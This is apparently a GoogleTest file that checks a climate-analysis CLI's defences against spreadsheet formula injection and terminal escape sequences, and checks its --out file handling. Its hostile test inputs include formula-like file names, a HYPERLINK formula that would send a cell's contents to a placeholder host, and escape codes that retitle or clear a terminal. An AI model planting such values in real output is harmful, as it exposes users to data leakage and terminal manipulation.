// What the tool writes where a user looks at it: --out files of every command
// that prints, CSV cells a spreadsheet opens, and names shown on a terminal.

#include <gtest/gtest.h>

#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "CliRun.h"
#include "TableWriter.h"
#include "common/Utf8.h"
#include "support/EpwTestYear.h"
#include "support/TestFiles.h"

namespace termalis::cli {
namespace {

namespace fs = std::filesystem;

// Checks the text the tool hands to other programs: cells for a spreadsheet, bytes for an --out
// file and names for a terminal. Each group tries the hostile input through whole runs of Cli, and
// the cell and terminal groups first try the escaping function alone on small cases. The CSV
// helpers read the output back into cells, so the checks see what a spreadsheet would see and not
// the quoting. Files are made in temporary folders, and the tests of formula names also change the
// working folder of the process while they run.
const std::string SaoPaulo = test::DataFile("SAO_PAULO.TRY");
const std::string Manaus = test::DataFile("MANAUS.TRY");

// The fields of one CSV line ("" quotes a quote inside a quoted field).
std::vector<std::string> CsvFields(const std::string& line, char separator) {
  // The doubled quote has to be tested before the single one, which would otherwise close the
  // field. With ";" as separator, the line "a;""b""";c gives two fields: a;"b" and c. A separator
  // inside quotes is ordinary text.
  std::vector<std::string> fields(1);
  bool quoted = false;
  for (std::size_t i = 0; i < line.size(); ++i) {
    const char c = line[i];
    if (quoted && c == '"' && i + 1 < line.size() && line[i + 1] == '"') {
      fields.back() += '"';
      ++i;
    } else if (c == '"') {
      quoted = !quoted;
    } else if (c == separator && !quoted) {
      fields.emplace_back();
    } else {
      fields.back() += c;
    }
  }
  return fields;
}

// Lines are cut before quotes are looked at, so this reader needs cells without a line feed. A
// carriage return stays in its cell, which the name "\r=1.TRY" relies on.
std::vector<std::vector<std::string>> CsvRows(const std::string& text, char separator) {
  std::vector<std::vector<std::string>> rows;
  // Steps over the three bytes of a UTF-8 byte order mark, which would otherwise become part of
  // the first header cell.
  std::size_t at = text.rfind("\xEF\xBB\xBF", 0) == 0 ? 3 : 0;
  while (at < text.size()) {
    const std::size_t end = text.find('\n', at);
    rows.push_back(CsvFields(text.substr(at, end - at), separator));
    // Moving past the line feed ends the loop when the text ends with one, so no empty row is
    // added at the end.
    at = end == std::string::npos ? text.size() : end + 1;
  }
  return rows;
}

// While it lives, the process works in the folder: the tool's rows then name
// the files as a user who typed "=1+1.TRY" sees them.
class InFolder {
public:
  // The old folder is stored by the initializer, before the body moves to the new one. The working
  // folder belongs to the whole process, so two of these must end in the reverse order of their
  // start.
  explicit InFolder(const fs::path& folder) : before_(fs::current_path()) { fs::current_path(folder); }
  ~InFolder() { fs::current_path(before_); }
  InFolder(const InFolder&) = delete;
  InFolder& operator=(const InFolder&) = delete;

private:
  fs::path before_;
};

// It holds quotes and a semicolon, so the Portuguese CSV must quote it, but no comma, so it stays
// one field of the EPW's LOCATION line.
const std::string Hyperlink = "=HYPERLINK(\"http://x/\"&A1;\"clique\")";

// A folder with climates whose names and place would be formulas.
struct HostileClimates {
  test::TempDir dir;
  // The table's words: the files by their names, as typed in the folder.
  std::vector<std::string> table = {"table", "=1+1.TRY", "+1+1.TRY", "-1+1.TRY", "@SUM(1).TRY", "\t=1.TRY",
                                    "\r=1.TRY", "lugar.epw"};
  HostileClimates() {
    const std::string year = test::ReadFileBytes(SaoPaulo);
    // Skips the first word, which is the command, and the last, the EPW written below with its own
    // header. The six names between all get the same good year.
    for (std::size_t k = 1; k + 1 < table.size(); ++k) dir.write(table[k], year);
    std::string epw = test::EpwHeader("LOCATION," + Hyperlink + ",SP,BRA,TESTE,123456,-23.50,-46.60,-3.0,800.0");
    for (int n = 1; n <= 8760; ++n) epw += test::EpwYearRow(n);
    dir.write("lugar.epw", epw);
  }
  // Returns a copy with the options added, so one set of climates serves several runs.
  std::vector<std::string> words(std::initializer_list<std::string> more) const {
    std::vector<std::string> all = table;
    all.insert(all.end(), more);
    return all;
  }
};

// An apostrophe is added when the text begins with a formula character and is not a number. So
// "-12,5" stays, with its decimal comma, while "-" and "-1.2.3" are changed. Only the first
// character counts: "1-2", "Cidade=1" and " =1" are left alone.
TEST(CliSpreadsheetCells, TextsThatWouldBeFormulasGetAnApostropheAndNumbersStayNumbers) {
  const struct {
    const char* text;
    const char* cell;
  } cases[] = {
      {"=1+1", "'=1+1"},     {"+1+1", "'+1+1"},   {"-1+1", "'-1+1"},       {"@SUM(A1)", "'@SUM(A1)"},
      {"\t=1", "'\t=1"},     {"\r=1", "'\r=1"},   {"-", "'-"},             {"-12.5", "-12.5"},
      {"-12,5", "-12,5"},    {"+3", "+3"},        {"1-2", "1-2"},          {"Cidade=1", "Cidade=1"},
      {"", ""},              {"-1.2.3", "'-1.2.3"}, {" =1", " =1"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.text);
    EXPECT_EQ(SpreadsheetSafeText(c.text), c.cell);
  }
}

TEST(CliSpreadsheetCells, NoCellOfATableCsvBeginsAFormula) {
  HostileClimates climates;
  // Declared after climates, so it is destroyed first: the process leaves the folder before the
  // folder's owner goes away.
  const InFolder here(climates.dir.path());
  for (const auto& [format, separator] : {std::pair{"csv", ','}, std::pair{"csv-pt", ';'}}) {
    SCOPED_TRACE(format);
    const CliRun run = Cli(climates.words({"--format", format}));
    ASSERT_EQ(run.code, ExitOk) << run.err;
    const auto rows = CsvRows(run.out, separator);
    // The header and one row for each of the seven climates.
    ASSERT_EQ(rows.size(), 8u) << run.out;
    std::vector<std::string> files;
    for (const auto& row : rows) {
      for (const std::string& cell : row) {
        // A cell may begin with one of these characters only if the escaping would leave it
        // unchanged, as it does for a negative number.
        EXPECT_TRUE(cell.empty() || std::string("=+-@\t\r").find(cell.front()) == std::string::npos ||
                    SpreadsheetSafeText(cell) == cell)
            << cell;
      }
      files.push_back(row.front());
    }
    EXPECT_NE(std::find(files.begin(), files.end(), "'=1+1.TRY"), files.end()) << run.out;
    // The first ten characters are "=HYPERLINK". Stopping there avoids the quotes that follow,
    // which are doubled in the raw CSV.
    EXPECT_NE(run.out.find("'" + Hyperlink.substr(0, 10)), std::string::npos) << run.out;
  }
  // A difference below zero is written as the number it is.
  const CliRun compare = Cli({"compare", Manaus, SaoPaulo, "--format", "csv-pt"});
  ASSERT_EQ(compare.code, ExitOk) << compare.err;
  std::size_t negatives = 0;
  for (const auto& row : CsvRows(compare.out, ';')) {
    if (row.back().rfind("-", 0) == 0) {
      ++negatives;
      EXPECT_EQ(SpreadsheetSafeText(row.back()), row.back()) << row.back();
    }
  }
  // Without a negative difference in the data, the loop above would have checked nothing.
  EXPECT_GT(negatives, 0u) << compare.out;
}

// LibreOffice Calc, as a user opens the Portuguese CSV: no cell is a formula.
TEST(CliSpreadsheetCells, LibreOfficeCalcFindsNoFormulaInTheTable) {
  if (std::system("command -v soffice >/dev/null 2>&1") != 0) {
    // FAIL returns from the test, so in CI the missing program is an error and the skip below is
    // for other machines only.
    if (std::getenv("CI") != nullptr) FAIL() << "soffice (libreoffice-calc-nogui) is missing in CI";
    GTEST_SKIP() << "soffice is not installed (Debian: libreoffice-calc-nogui); the spreadsheet is not checked";
  }
  HostileClimates climates;
  test::TempDir work;
  const std::string csv = (work.path() / "tabela.csv").string();
  {
    const InFolder here(climates.dir.path());
    const CliRun run = Cli(climates.words({"--format", "csv-pt", "--out", csv}));
    ASSERT_EQ(run.code, ExitOk) << run.err;
  }
  // ";" between fields, '"' around texts, UTF-8, from line 1, Portuguese (Brazil).
  const std::string command = "soffice -env:UserInstallation=file://" + (work.path() / "perfil").string() +
                              " --headless --convert-to fods --infilter=CSV:59,34,76,1,,1046 --outdir '" +
                              work.path().string() + "' '" + csv + "' >/dev/null 2>&1";
  // The profile folder inside work keeps this run apart from the user's own LibreOffice settings
  // and from an instance already open.
  ASSERT_EQ(std::system(command.c_str()), 0);
  const std::string sheet = test::ReadFileBytes((work.path() / "tabela.fods").string());
  // Shows that the conversion produced cells; on an empty sheet the search for formulas would pass
  // for nothing.
  ASSERT_NE(sheet.find("<table:table-cell"), std::string::npos);
  EXPECT_EQ(sheet.find("table:formula"), std::string::npos);
  // The apostrophe reaches the sheet as part of the text, written as an XML entity.
  EXPECT_NE(sheet.find("<text:p>&apos;=1+1.TRY</text:p>"), std::string::npos);
  // The hours, whole and decimal figures are still numbers.
  EXPECT_NE(sheet.find("office:value-type=\"float\" office:value=\"8760\""), std::string::npos);
}

// Every command that prints, as the frame's --out takes it.
struct PrintingRun {
  const char* name;
  std::vector<std::string> arguments;
};

// Built at the first call and shared afterwards. The command must be the first argument, because
// the help check takes it from there, and names must differ, because each one becomes a file name.
const std::vector<PrintingRun>& PrintingRuns() {
  static const std::vector<PrintingRun> runs = {
      {"analyse", {"analyse", SaoPaulo, "--by-month"}},
      {"compare", {"compare", SaoPaulo, Manaus, "--format", "json"}},
      {"check", {"check", SaoPaulo}},
      {"table", {"table", SaoPaulo, Manaus, "--format", "csv-pt"}},
      {"adaptive", {"adaptive", SaoPaulo, "--format", "csv"}},
      {"explain", {"explain", SaoPaulo, "--line", "100"}},
      {"comfort", {"comfort", "--ta", "25", "--tr", "25", "--va", "0.1", "--rh", "50", "--clo", "1", "--met", "70"}},
      {"zone", {"zone", "--met", "70", "--clo", "1", "--va", "0.1", "--pmv-limit", "0.5", "--pressure", "101"}},
      {"hours", {"hours", SaoPaulo}},
  };
  return runs;
}

// Runs each command twice, without and with --out, and expects the file to hold exactly what was
// printed, while out stays empty and err does not change.
TEST(CliOutFile, EveryCommandThatPrintsWritesTheSameBytesIntoOut) {
  test::TempDir dir;
  for (const PrintingRun& run : PrintingRuns()) {
    SCOPED_TRACE(run.name);
    const CliRun printed = Cli(run.arguments);
    ASSERT_EQ(printed.code, ExitOk) << printed.err;
    ASSERT_FALSE(printed.out.empty());
    const std::string path = (dir.path() / (std::string(run.name) + ".out")).string();
    // The temporary stream closes at the end of this statement, so the old text is on disk before
    // the run. Output that was appended would fail the comparison.
    std::ofstream(path) << "antes";
    std::vector<std::string> arguments = run.arguments;
    arguments.insert(arguments.end(), {"--out", path});
    const CliRun written = Cli(arguments);
    EXPECT_EQ(written.code, ExitOk) << written.err;
    EXPECT_EQ(written.out, "");
    EXPECT_EQ(written.err, printed.err);
    EXPECT_EQ(test::ReadFileBytes(path), printed.out);
    // The last argument is the path just added; "-" in its place sends the output back to out.
    arguments.back() = "-";
    EXPECT_EQ(Cli(arguments).out, printed.out);
    EXPECT_NE(Cli({run.arguments.front(), "--help"}).out.find("--out ARQUIVO"), std::string::npos);
  }
  // The files asked for, and no temporary beside them.
  std::size_t entries = 0;
  for ([[maybe_unused]] const auto& entry : fs::directory_iterator(dir.path())) ++entries;
  EXPECT_EQ(entries, PrintingRuns().size());
}

// Whether the words, the climate or the target is at fault, an existing file must keep its bytes.
// An empty err in a case means that its message is not compared.
TEST(CliOutFile, AFailedRunOrAnUnwritableTargetKeepsTheOldFile) {
  test::TempDir dir;
  const std::string old = dir.write("tabela.csv", "tabela anterior\n");
  const std::string missing = (dir.path() / "falta.TRY").string();
  const std::string folder = dir.path().string();
  const struct {
    const char* name;
    std::vector<std::string> arguments;
    int code;
    std::string err;
  } cases[] = {
      {"refused words", {"table", SaoPaulo, "--mode", "9", "--out", old}, ExitBadUsage, ""},
      {"a climate that cannot be read", {"analyse", missing, "--out", old}, ExitFailed, ""},
      {"a folder", {"analyse", SaoPaulo, "--out", folder}, ExitFailed,
       "termalis-cli analyse: Não foi possível gravar o arquivo " + folder + ": é um diretório\n"},
      {"a missing folder", {"check", SaoPaulo, "--out", folder + "/nao/ha.txt"}, ExitFailed,
       "termalis-cli check: Não foi possível gravar o arquivo " + folder + "/nao/ha.txt: arquivo ou diretório "
       "inexistente\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const CliRun run = Cli(c.arguments);
    EXPECT_EQ(run.code, c.code);
    EXPECT_EQ(run.out, "");
    if (!c.err.empty()) {
      EXPECT_EQ(run.err, c.err);
    }
    // Checked after the cases aimed elsewhere too, since the old file lies in the folder they are
    // given.
    EXPECT_EQ(test::ReadFileBytes(old), "tabela anterior\n");
  }
  // A table with an unreadable file still has its rows: they replace the old ones.
  const CliRun partial = Cli({"table", SaoPaulo, missing, "--format", "csv", "--out", old});
  // ExitFailed does not by itself mean that the file was kept: here one of two climates is
  // readable, so the new rows are written and the code still reports the other.
  EXPECT_EQ(partial.code, ExitFailed);
  EXPECT_EQ(test::ReadFileBytes(old), Cli({"table", SaoPaulo, missing, "--format", "csv"}).out);
  std::vector<std::string> names;
  for (const auto& entry : fs::directory_iterator(dir.path())) names.push_back(entry.path().filename().string());
  // The exact list also shows that no temporary file stayed and that the missing folder was not
  // created.
  EXPECT_EQ(names, std::vector<std::string>{"tabela.csv"});
}

TEST(CliTerminalText, ControlCharactersInANameAreShownAsEscapes) {
  const struct {
    const char* text;
    const char* shown;
  } cases[] = {
      {"a\x1b[31mb", "a\\x1B[31mb"}, {"sino\a", "sino\\x07"}, {"x\x7f", "x\\x7F"},
      {"c1\xC2\x9B", "c1\\u009B"},   {"São Paulo", "São Paulo"}, {"a\nb", "a\\x0Ab"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.shown);
    EXPECT_EQ(EscapeControls(c.text), c.shown);
  }
  // With the second argument true, line feeds stay and other controls are still escaped, which
  // suits text of several lines.
  EXPECT_EQ(EscapeControls("a\nb\x1b", true), "a\nb\\x1B");

  test::TempDir dir;
  // The name holds two terminal sequences, one that sets the window title and one that clears the
  // screen.
  const std::string name = dir.write("a\x1b]0;titulo\a\x1b[2J.TRY", test::ReadFileBytes(SaoPaulo));
  const std::string shown = EscapeControls(name);
  const CliRun table = Cli({"table", name});
  ASSERT_EQ(table.code, ExitOk) << table.err;
  const CliRun check = Cli({"check", name});
  // The literal is split because a hex escape takes every hex digit after it: "\x07falta" would
  // read the f and the a as part of the number.
  const CliRun missing = Cli({"analyse", name + "\x07" + "falta"});
  EXPECT_EQ(missing.code, ExitFailed);
  // Covers both streams: names in results on out and a name in an error message on err.
  for (const std::string* text : {&table.out, &check.out, &missing.err}) {
    EXPECT_EQ(text->find_first_of("\x1b\x07"), std::string::npos) << *text;
  }
  EXPECT_NE(table.out.find(shown), std::string::npos) << table.out;
  EXPECT_NE(check.out.find("Arquivo: " + shown + "\n"), std::string::npos) << check.out;
  EXPECT_NE(missing.err.find(shown + "\\x07falta"), std::string::npos) << missing.err;
  // JSON keeps the name, escaped as JSON escapes it.
  EXPECT_NE(Cli({"table", name, "--format", "json"}).out.find("\\u001b]0;titulo\\u0007"), std::string::npos);
}

}  // namespace
}  // namespace termalis::cli
